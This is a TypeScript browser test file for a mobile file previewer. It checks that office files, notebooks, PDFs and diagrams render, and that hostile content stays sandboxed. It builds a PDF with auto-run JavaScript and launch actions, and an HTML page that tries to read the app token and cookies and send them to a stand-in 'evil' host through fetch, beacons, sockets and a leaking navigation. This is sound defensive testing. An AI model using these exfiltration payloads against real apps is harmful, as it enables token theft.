/**
 * Previews in the phone viewport, over the fixtures of test/fixtures/preview: each kind of file
 * draws as it should, and a hostile HTML page reaches nothing. The browser has a regular
 * (persistent) profile whose every name lookup goes to the test's own resolver and is answered
 * with an address of the test's, where listeners see each connection, datagram and TURN user name
 * (./support/net-watch), so what left the frame, a hint or a request, would be seen there.
 */
import { readFileSync } from 'node:fs';
import { afterAll, afterEach, beforeAll, describe, expect, test } from 'vitest';
import type { BrowserContext, Page, Request } from 'playwright-core';
import { makeZip } from '../unit/preview/zip-maker';
import { pageUrl, watchErrors } from './support/browser';
import { expectPromiseKept } from './support/locked-dom';
import { NetWatch, type Listeners } from './support/net-watch';

const FIX = new URL('../fixtures/preview/', import.meta.url);
const b64 = (rel: string) => readFileSync(new URL(rel, FIX)).toString('base64');

let watch: NetWatch;
let ctx: BrowserContext;
/** Where every outside address of the pages goes. */
let outside: Listeners;
const pages: Page[] = [];

beforeAll(async () => {
  watch = await NetWatch.start();
  outside = await watch.listeners('outside');
  ctx = await watch.launchPhone();
});
afterEach(async () => {
  for (const p of pages.splice(0)) await p.close();
});
afterAll(async () => {
  await watch?.close();
});

/** A page of the file's one context, closed after the test. */
async function newPage(): Promise<Page> {
  const page = await ctx.newPage();
  pages.push(page);
  return page;
}

interface Opened {
  page: Page;
  requests: Request[];
  errors: string[];
}

async function open(files: Record<string, string>, path: string, texts: Record<string, string> = {}): Promise<Opened> {
  const page = await newPage();
  const requests: Request[] = [];
  page.on('request', (r) => requests.push(r));
  const errors = watchErrors(page);
  await page.goto(pageUrl('preview.html?still=1'));
  await page.getByTestId('preview-ready').waitFor();
  await page.evaluate(
    ([f, t, p]) => {
      const o = (globalThis as unknown as { __preview: { put(a: string, b: string): void; putText(a: string, b: string): void; open(p: string): void } }).__preview;
      for (const [k, v] of Object.entries(f)) o.put(k, v);
      for (const [k, v] of Object.entries(t)) o.putText(k, v);
      o.open(p);
    },
    [files, texts, path] as const,
  );
  return { page, requests, errors };
}

/** A PDF of these objects (numbered from 1, the first the catalogue), with its cross-reference table. */
function pdfOf(objects: readonly string[]): Buffer {
  let out = '%PDF-1.7\n';
  const offsets: number[] = [];
  objects.forEach((body, i) => {
    offsets.push(Buffer.byteLength(out));
    out += `${i + 1} 0 obj\n${body}\nendobj\n`;
  });
  const xref = Buffer.byteLength(out);
  out += `xref\n0 ${objects.length + 1}\n0000000000 65535 f \n${offsets.map((o) => `${String(o).padStart(10, '0')} 00000 n \n`).join('')}`;
  out += `trailer\n<< /Size ${objects.length + 1} /Root 1 0 R >>\nstartxref\n${xref}\n%%EOF\n`;
  return Buffer.from(out, 'latin1');
}

/** A content stream object. */
const stream = (content: string) => `<< /Length ${content.length} >>\nstream\n${content}\nendstream`;

const preview = <T>(page: Page, key: string) =>
  page.evaluate((k) => {
    const v = (globalThis as unknown as { __preview: Record<string, unknown> }).__preview[k];
    return (typeof v === "function" ? (v as () => unknown)() : v) as T;
  }, key);

describe('previews of real files', () => {
  test('a workbook: sheets, formats, the cell dialog', async () => {
    const { page, errors } = await open({ '/w/report.xlsx': b64('office/libreoffice.xlsx') }, '/w/report.xlsx');
    await page.getByTestId('table-header').waitFor();
    await expect.poll(() => page.getByTestId('table-row').count()).toBe(5);
    expect(await page.getByTestId('table-row').first().innerText()).toContain('12.5%');
    await page.screenshot({ path: '/tmp/preview-xlsx.png' });
    await page.getByText('2023-03-15 18:00:00').click();
    await expect.poll(() => page.getByTestId('table-cell-text').innerText()).toBe('2023-03-15 18:00:00');
    await page.getByTestId('table-cell-ok').click();
    await page.getByTestId('table-sheet-1').click();
    await expect.poll(() => page.getByTestId('table-header').innerText()).toContain('Only');
    expect(errors).toEqual([]);
  });

  test('a delimited table cuts no header while the screen has room for it', async () => {
    const { page, errors } = await open({}, '/w/orders.csv', { '/w/orders.csv': 'Amount invoiced to the customer,Description\n4.5,Apple\n2,Pear\n' });
    await page.getByTestId('table-header').waitFor();
    const cut = await page.evaluate(() => [...document.querySelectorAll<HTMLElement>('[role=columnheader]')].filter((e) => e.scrollWidth > e.clientWidth).map((e) => e.textContent));
    expect(cut).toEqual([]);
    const box = await page.getByTestId('table-header').boundingBox();
    expect(box!.width).toBeLessThanOrEqual(412);
    expect(errors).toEqual([]);
  });

  test('a document: headings, lists, code, table and picture', async () => {
    const { page, errors } = await open({ '/w/report.docx': b64('office/libreoffice.docx') }, '/w/report.docx');
    await page.getByTestId('office-doc').waitFor();
    await expect.poll(() => page.getByTestId('office-heading').count()).toBe(3);
    expect(await page.getByTestId('office-list-item').count()).toBe(4);
    await page.locator('[data-testid=office-image][data-state=shown]').waitFor();
    expect(await page.getByTestId('office-table').innerText()).toContain('A');
    await page.screenshot({ path: '/tmp/preview-docx.png' });
    await page.getByTestId('office-image').click();
    await page.getByTestId('sf-image-viewer').waitFor();
    await page.getByTestId('memory-image-close').click();
    expect(errors).toEqual([]);
  });

  test('a presentation: slide cards with their numbers', async () => {
    const { page, errors } = await open({ '/w/deck.pptx': b64('office/pandoc.pptx') }, '/w/deck.pptx');
    await page.getByTestId('office-slide-4').waitFor();
    expect(await page.getByTestId('office-slide-2').innerText()).toContain('2 / 4');
    await page.screenshot({ path: '/tmp/preview-pptx.png' });
    expect(errors).toEqual([]);
  });

  test.each(['nbformat-v4.ipynb', 'nbformat-v3.ipynb'])('a notebook (%s): code, outputs, the plot; remote pictures stay unloaded', async (file) => {
    const { page, requests, errors } = await open({ '/w/plots.ipynb': b64(`notebook/${file}`) }, '/w/plots.ipynb');
    await page.getByTestId('nb-list').waitFor();
    await page.locator('[data-testid=nb-image][data-state=shown]').waitFor();
    expect(await page.getByTestId('nb-text-error').innerText()).toContain('ZeroDivisionError');
    expect(await page.getByTestId('nb-code').count()).toBe(4);
    await page.screenshot({ path: `/tmp/preview-${file}.png` });
    expect(requests.filter((r) => r.url().includes('example.com'))).toEqual([]);
    expect(errors).toEqual([]);
  });

  test('a large document is read on a background worker', async () => {
    const W = 'xmlns:w="http://schemas.openxmlformats.org/wordprocessingml/2006/main"';
    const paras = Array.from({ length: 3000 }, (_, i) => `<w:p><w:r><w:t>Paragraph ${i} of a long report, with enough words to weigh something.</w:t></w:r></w:p>`).join('');
    const docx = makeZip([{ name: 'word/document.xml', data: `<w:document ${W}><w:body>${paras}</w:body></w:document>`, method: 0 }]);
    expect(docx.length).toBeGreaterThan(262_144);
    const page = await newPage();
    const workers: string[] = [];
    page.on('worker', (w) => workers.push(w.url()));
    await page.goto(pageUrl('preview.html?still=1'));
    await page.getByTestId('preview-ready').waitFor();
    await page.evaluate((d) => {
      const o = (globalThis as unknown as { __preview: { put(a: string, b: string): void; open(p: string): void } }).__preview;
      o.put('/w/long.docx', d);
      o.open('/w/long.docx');
    }, Buffer.from(docx).toString('base64'));
    await page.getByText('Paragraph 0 of a long report').waitFor();
    expect(workers.some((u) => u.includes('preview-worker'))).toBe(true);
  });

  test('a CSV file in a legacy encoding', async () => {
    const { page } = await open({ '/w/data.csv': b64('csv/gbk.csv') }, '/w/data.csv');
    await expect.poll(() => page.getByTestId('table-header').innerText()).toContain('名称');
  });

  test('a PDF draws its pages', async () => {
    const { page, errors } = await open({ '/w/report.pdf': b64('pdf/libreoffice.pdf') }, '/w/report.pdf');
    await page.locator('[data-testid=sf-pdf-viewer][data-pages="1"]').waitFor();
    await page.waitForFunction(() => {
      const c = document.querySelector('[data-testid=sf-pdf-page-1] canvas') as HTMLCanvasElement | null;
      return !!c && c.width > 0;
    });
    await page.screenshot({ path: '/tmp/preview-pdf.png' });
    expect(errors).toEqual([]);
  });

  test('a PDF that asks on opening to run its script, open addresses and fetch a file reaches nothing, and its worker ends with the preview', async () => {
    const at = (label: string) => outside.url('pdf', label);
    const pdf = pdfOf([
      `<< /Type /Catalog /Pages 2 0 R /OpenAction 5 0 R /AA << /WC 6 0 R >> /Names << /JavaScript << /Names [(boot) 6 0 R] >> >> >>`,
      '<< /Type /Pages /Kids [3 0 R] /Count 1 >>',
      '<< /Type /Page /Parent 2 0 R /MediaBox [0 0 200 200] /Contents 4 0 R /Annots [7 0 R] /AA << /O 8 0 R >> /Resources << /XObject << /Im1 9 0 R >> >> >>',
      stream('0 0.4 1 rg 20 20 160 160 re f q 40 0 0 40 80 80 cm /Im1 Do Q'),
      `<< /S /JavaScript /JS (app.launchURL("${at('js')}", true); this.submitForm("${at('submit')}");) /Next 8 0 R >>`,
      `<< /S /JavaScript /JS (this.getURL("${at('names')}");) >>`,
      `<< /Type /Annot /Subtype /Link /Rect [0 0 200 200] /A << /S /URI /URI (${at('link')}) >> >>`,
      `<< /S /Launch /F << /FS /URL /F (${at('launch')}) >> /Next << /S /GoToR /F << /FS /URL /F (${at('remote')}) >> /D [0 /Fit] >> >>`,
      `<< /Type /XObject /Subtype /Image /Width 1 /Height 1 /ColorSpace /DeviceRGB /BitsPerComponent 8 /Length 0 /F << /FS /URL /F (${at('image')}) >> >>\nstream\n\nendstream`,
    ]);
    const { page, requests, errors } = await open({ '/w/hostile.pdf': pdf.toString('base64') }, '/w/hostile.pdf');
    await page.locator('[data-testid=sf-pdf-viewer][data-pages="1"]').waitFor();
    // The page is drawn: its blue square is on the canvas.
    await expect
      .poll(() =>
        page.evaluate(() => {
          const c = document.querySelector('[data-testid=sf-pdf-page-1] canvas') as HTMLCanvasElement | null;
          if (!c || c.width === 0) return null;
          const [r, g, b] = c.getContext('2d')!.getImageData(Math.round(c.width * 0.25), Math.round(c.height * 0.25), 1, 1).data;
          return [r, g, b];
        }),
      )
      .toEqual([0, 102, 255]);
    expect(page.workers()).toHaveLength(1);
    // A tap on the page's link opens nothing: only the drawing reaches the page.
    await page.locator('[data-testid=sf-pdf-page-1] canvas').click();
    const ended = page.workers()[0].waitForEvent('close');
    await page.evaluate(() => (globalThis as unknown as { __preview: { open(p: string | null): void } }).__preview.open(null));
    await ended;
    expect(page.workers()).toHaveLength(0);
    expect(await preview<string[]>(page, 'openedUrls')).toEqual([]);
    expect(watch.namesUnder(outside.host)).toEqual([]);
    expect(outside.arrived).toEqual([]);
    expect(requests.map((r) => r.url()).filter((u) => !u.startsWith(new URL(page.url()).origin) && !u.startsWith('blob:') && !u.startsWith('data:'))).toEqual([]);
    expect(errors).toEqual([]);
  });

  test('a damaged PDF and a picture that is no picture say so', async () => {
    const { page } = await open({ '/w/bad.pdf': btoa('%PDF-1.4 nothing') }, '/w/bad.pdf');
    await page.getByTestId('sf-pdf-error').waitFor();
    const img = await open({ '/w/bad.png': btoa('not a png at all') }, '/w/bad.png');
    await img.page.getByTestId('sf-image-error').waitFor();
  });

  test('a Mermaid file draws in the hidden page (a node link drawn, never followed) and switches to its source', async () => {
    const { page, errors } = await open({}, '/w/flow.mmd', { '/w/flow.mmd': `graph TD\nA-->B\nclick A href "${outside.url('node', 'evil')}" "a link"` });
    await page.locator('[data-testid=mermaid-image][data-state=shown]').waitFor();
    // The library drew a real picture: a flowchart of two boxes is wider than a line of text.
    const box = await page.getByTestId('mermaid-image').boundingBox();
    expect(box!.height).toBeGreaterThan(40);
    await page.screenshot({ path: '/tmp/preview-mermaid.png' });
    await page.getByTestId('mermaid-toggle').click();
    await page.getByText('A-->B').waitFor();
    expect(errors).toEqual([]);
    expect(outside.arrived).toEqual([]);
  });

  test('Mermaid text the library rejects says so and shows its source', async () => {
    const { page } = await open({}, '/w/bad.mmd', { '/w/bad.mmd': 'this is not a diagram' });
    await page.getByText('This diagram has an error and cannot be drawn').waitFor();
    await page.getByText('this is not a diagram').first().waitFor();
  });
});

// A page that tries every way out it knows: sub-resources, a refresh hidden behind a character
// reference, a form, frames, links, and (with scripts on) fetches, sockets, beacons, storage, the
// app's globals and its cookies, a frame and a navigation made by its script. What its scripts
// could reach is posted to the test page.
const hostile = (evil: string, away: string) => `<!doctype html><html><head>
<meta http-equiv="&#114;efresh" content="0;url=${evil}/refresh">
<link rel="stylesheet" href="${evil}/style.css"><link rel="prefetch" href="${evil}/prefetch">
<link rel="stylesheet" href="local.css">
<style>@import url(${evil}/import.css); body{background:url(${evil}/bg.png)}</style>
</head><body>
<h1 id="title">Agent report</h1>
<img src="${evil}/pixel.png"><img src="chart.png" id="chart"><img srcset="${evil}/srcset.png 2x">
<video poster="${evil}/poster.png"></video>
<iframe src="${evil}/frame"></iframe><object data="${evil}/object"></object>
<form action="${evil}/form" method="post"><button id="submit">send</button></form>
<a id="out" href="${evil}/path?q=1">an outside link</a>
<a id="rel" href="next.html">a relative link</a>
<a id="jump" href="#title">a jump</a>
<button id="nav">navigate</button>
<script>
var found = {};
function tryIt(name, f) { try { var v = f(); found[name] = v === undefined ? 'undefined' : String(v); } catch (e) { found[name] = 'blocked: ' + e.name; } }
tryIt('localStorage', function () { return localStorage.getItem('vyr_token'); });
tryIt('parentToken', function () { return parent.__appToken; });
tryIt('topToken', function () { return top.__appToken; });
tryIt('topStorage', function () { return top.localStorage.getItem('vyr_token'); });
tryIt('cookie', function () { return document.cookie; });
tryIt('topCookie', function () { return top.document.cookie; });
tryIt('indexedDB', function () { return indexedDB.open('x') && 'opened'; });
tryIt('fetch', function () { fetch('${evil}/fetch').catch(function () {}); return 'sent'; });
tryIt('xhr', function () { var x = new XMLHttpRequest(); x.open('GET', '${evil}/xhr'); x.send(); return 'sent'; });
tryIt('beacon', function () { return navigator.sendBeacon('${evil}/beacon', 'x'); });
tryIt('socket', function () { new WebSocket('${evil.replace(/^http/, 'ws')}/ws'); return 'made'; });
tryIt('rtc', function () { return new RTCPeerConnection() && 'made'; });
tryIt('open', function () { return window.open('${evil}/popup'); });
tryIt('image', function () { new Image().src = '${evil}/js-image.png'; return 'set'; });
tryIt('worker', function () { return new Worker('data:text/javascript,1') && 'made'; });
top.postMessage({ probe: found }, '*');
document.getElementById('nav').addEventListener('click', function () {
  location.href = '${away}?leak=' + encodeURIComponent(JSON.stringify(found));
  var f = document.createElement('iframe'); f.src = '${evil}/js-frame'; document.body.appendChild(f);
});
</script>
</body></html>`;

describe('the HTML preview is locked down', () => {
  test.each([false, true])('scripts %s: nothing leaves, storage and the token stay out of reach', async (scripts) => {
    const evil = outside.url('', `evil${scripts ? 1 : 0}`).slice(0, -1);
    const { page, requests } = await open({ '/w/site/chart.png': b64('image/chart.png') }, '/w/site/report.html', { '/w/site/report.html': hostile(evil, outside.url('navigate', 'away')), '/w/site/local.css': 'h1{color:rgb(200,0,0)}' });
    const pageOrigin = new URL(pageUrl('preview.html')).origin;
    await page.getByTestId('html-frame').waitFor();
    if (scripts) {
      await page.getByTestId('html-scripts').click();
      await page.getByTestId('html-scripts-confirm').click();
      await page.locator('[data-testid=html-frame][data-scripts=on]').waitFor();
    }
    const inner = () => page.frames().find((f) => f.parentFrame()?.parentFrame() === page.mainFrame());
    await expect.poll(() => inner()?.locator('#title').count() ?? 0).toBe(1);
    const frame = inner()!;
    // The page's own folder served its sheet and picture, inlined.
    expect(await frame.locator('#title').evaluate((e) => getComputedStyle(e).color)).toBe('rgb(200, 0, 0)');
    expect(await frame.locator('#chart').getAttribute('src')).toMatch(/^data:image\/png;base64,/);
    // An opaque origin: not the app's.
    expect(await frame.evaluate(() => self.origin).catch(() => 'null')).toBe('null');
    await frame.locator('#submit').click().catch(() => undefined);
    await frame.locator('#out').click();
    await page.getByTestId('html-link-dialog').waitFor();
    expect(await page.getByTestId('html-link-address').innerText()).toBe(`${evil}/path?q=1`);
    await page.getByTestId('html-link-cancel').click();
    await frame.locator('#rel').click();
    await frame.locator('#jump').click();
    await page.waitForTimeout(1200);
    // The jump stayed inside the page.
    expect(await frame.locator('#title').count()).toBe(1);
    expect(await page.getByTestId('html-link-dialog').count()).toBe(0);
    if (scripts) {
      const [probe] = await preview<{ probe: Record<string, string> }[]>(page, 'messages');
      const p = probe.probe;
      for (const k of ['localStorage', 'topStorage', 'cookie', 'topCookie', 'indexedDB', 'parentToken', 'topToken']) expect(p[k], k).not.toContain(await preview<string>(page, 'token'));
      expect(p.localStorage).toMatch(/blocked|undefined/);
      expect(p.rtc).toMatch(/blocked/);
      expect(p.open).toBe('null');
    }
    expect(await preview<string[]>(page, 'openedUrls')).toEqual([]);
    // Nothing has reached anywhere: no hint of its markup, no request, not the link that was tapped.
    expect(outside.arrived).toEqual([]);
    // The page as the browser holds it: no link, no frame.
    await expectPromiseKept(page, { watch, forms: [outside], pages: 1 });
    // Last, the page sends itself to an outside address and makes a frame: the outer frame refuses
    // to go there and removes the page as the navigation starts (its frame is refused too); only
    // the name the navigation names is looked up and connected to as it starts.
    if (scripts) {
      await frame.locator('#nav').click();
      await page.getByTestId('html-problem').waitFor();
      expect(await page.getByTestId('html-problem').innerText()).toBe(
        "This page's script tried to leave the page, so the page was closed. Before it was closed, the phone may have looked up and connected to the address it tried to go to. Turn scripts off to see it again.",
      );
      await page.waitForTimeout(800);
      expect(watch.namesUnder(outside.host)).toEqual([`away.${outside.host}`]);
      expect(outside.arrived.filter((a) => !a.startsWith('dns ') && a !== 'tcp connection')).toEqual([]);
      await expectPromiseKept(page, { watch, net: false, pages: 0 });
    }
    expect(watch.strays()).toEqual([]);
    const left = requests.filter((r) => !r.url().startsWith(pageOrigin) && !r.url().startsWith('data:') && !r.url().startsWith('blob:'));
    for (const r of left) expect(r.failure()?.errorText ?? 'no failure', r.url()).toMatch(/BLOCKED|ABORTED|refused|not allowed|csp/i);
    await page.screenshot({ path: `/tmp/preview-html-${scripts ? 'on' : 'off'}.png` });
  });
});
